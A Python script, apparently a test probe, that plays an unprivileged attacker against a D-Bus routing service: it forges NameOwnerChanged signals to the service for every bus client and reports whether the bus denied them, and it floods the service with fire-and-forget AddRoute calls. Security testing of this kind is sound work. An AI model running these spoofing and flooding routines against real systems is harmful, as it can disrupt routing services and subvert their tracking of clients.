#!/usr/bin/python3
"""What an unprivileged local account can send the route service on the system bus named by
DBUS_SYSTEM_BUS_ADDRESS.

  bus-attacker.py forge
      For every unique name on the bus, a signal org.freedesktop.DBus.NameOwnerChanged
      (N, N, "") addressed to the service's unique name, as if N had left the bus. Then one
      call to the bus itself, so that its answer shows the bus has passed the signals on (or
      refused them). Prints "sent N" and how the bus took the first signal: "denied" (an
      AccessDenied error came back) or "delivered".
  bus-attacker.py flood COUNT
      COUNT AddRoute calls without a reply wanted, as fast as the connection takes them. Prints
      "sent COUNT", then keeps the connection until its input ends.
"""
import sys

import dbus
import dbus.lowlevel

NAME = "com.tavix.Wayhelm"
PATH = "/com/tavix/Wayhelm/RouterHelper"
IFACE = "com.tavix.Wayhelm.RouterHelper"


def forge(bus):
    driver = bus.get_object("org.freedesktop.DBus", "/org/freedesktop/DBus")
    service = driver.GetNameOwner(NAME, dbus_interface="org.freedesktop.DBus")
    names = [str(n) for n in driver.ListNames(dbus_interface="org.freedesktop.DBus")
             if str(n).startswith(":")]
    taken = "delivered"
    for i, name in enumerate(names):
        msg = dbus.lowlevel.SignalMessage("/org/freedesktop/DBus", "org.freedesktop.DBus",
                                          "NameOwnerChanged")
        msg.set_destination(service)
        msg.append(name, name, "", signature="sss")
        if i == 0:
            # The bus answers a message its policy refuses with an error naming it; a signal it
            # delivers gets no answer at all.
            try:
                bus.send_message_with_reply_and_block(msg, 2.0)
            except dbus.exceptions.DBusException as e:
                if e.get_dbus_name() == "org.freedesktop.DBus.Error.AccessDenied":
                    taken = "denied"
        else:
            bus.send_message(msg)
    bus.flush()
    # The bus handles one connection's messages in order: once this is answered, every signal
    # above is in the service's queue (or was refused).
    driver.GetId(dbus_interface="org.freedesktop.DBus", timeout=30)
    print("sent %d %s" % (len(names), taken), flush=True)


def flood(bus, count):
    for i in range(count):
        msg = dbus.lowlevel.MethodCallMessage(NAME, PATH, IFACE, "AddRoute")
        msg.set_no_reply(True)
        msg.append("198.19.%d.%d" % ((i >> 8) & 255, i & 255), "", dbus.Int32(-1),
                   signature="ssi")
        bus.send_message(msg)
    bus.flush()
    print("sent %d" % count, flush=True)
    sys.stdin.read()


def main():
    bus = dbus.SystemBus()
    if sys.argv[1] == "forge":
        forge(bus)
    elif sys.argv[1] == "flood":
        flood(bus, int(sys.argv[2]))
    else:
        print("unknown verb " + sys.argv[1], file=sys.stderr)
        return 2
    return 0


if __name__ == "__main__":
    sys.exit(main())
